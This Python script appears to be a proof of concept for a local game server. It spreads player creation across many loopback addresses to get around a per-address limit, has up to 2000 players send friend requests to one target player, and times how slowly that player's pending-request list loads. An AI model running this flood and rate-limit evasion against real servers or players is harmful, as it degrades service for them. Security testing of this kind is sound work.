#!/usr/bin/env python3
"""Has many players send one friend request each to one player, then times that player's look at his waiting
requests. The players are made first from several addresses, as one address makes new players only so fast.

    friend_requests.py GAME_PORT [PLAYERS] [RECEIVER]
"""
import socket
import struct
import sys
import time

from frames import frame, web_login

CMSG_SOCIAL_LOOK, CMSG_SOCIAL_APPLY = 30445, 30447
SMSG_WBE_LOGIN, SMSG_SOCAIL_LOOK, SMSG_SOCIAL_APPLY, SMSG_ERROR = 40203, 40500, 40501, 50001

port = int(sys.argv[1])
count = int(sys.argv[2]) if len(sys.argv) > 2 else 2000
receiver = sys.argv[3] if len(sys.argv) > 3 else "requests_receiver"


def varint(value):
    out = b""
    while True:
        byte, value = value & 0x7F, value >> 7
        out += bytes([byte | (0x80 if value else 0)])
        if not value:
            return out


def read_varint(data, at):
    value = shift = 0
    while True:
        byte = data[at]
        value, shift, at = value | (byte & 0x7F) << shift, shift + 7, at + 1
        if byte < 0x80:
            return value, at


class Link:
    def __init__(self, source, token):
        self.socket = socket.socket()
        self.socket.settimeout(60)
        self.socket.bind((source, 0))
        self.socket.connect(("127.0.0.1", port))
        self.socket.sendall(web_login(token))
        self.buffer = b""

    def until(self, *opcodes):
        """The opcode and body of the first frame of one of the opcodes."""
        while True:
            while len(self.buffer) >= 8:
                _, opcode, length = struct.unpack_from("<HHI", self.buffer)
                if len(self.buffer) < 8 + length:
                    break
                body, self.buffer = self.buffer[8:8 + length], self.buffer[8 + length:]
                if opcode in opcodes:
                    return opcode, body
            data = self.socket.recv(1 << 20)
            if not data:
                raise ConnectionError("closed")
            self.buffer += data


victim = Link("127.0.0.3", receiver)
_, body = victim.until(SMSG_WBE_LOGIN)
guid, _ = read_varint(body, body.index(b"\x08", 2) + 1)  # acc_t.guid, inside smsg_web_login.acc
answers = {}
for made in range(count):
    sender = Link(f"127.0.{10 + made // 6000}.{1 + made // 25 % 240}", f"store{made}")
    sender.socket.sendall(frame(CMSG_SOCIAL_APPLY, b"\x08" + varint(guid) + b"\x12\x02hi"))
    opcode, _ = sender.until(SMSG_SOCIAL_APPLY, SMSG_ERROR)
    answers[opcode] = answers.get(opcode, 0) + 1
    sender.socket.close()
print(f"{count} players asked: answers {answers}")
for attempt in range(3):
    asked = time.time()
    victim.socket.sendall(frame(CMSG_SOCIAL_LOOK, b"\x08\x01"))
    _, body = victim.until(SMSG_SOCAIL_LOOK)
    print(f"the waiting requests: {len(body)} bytes after {(time.time() - asked) * 1000:.0f} ms")
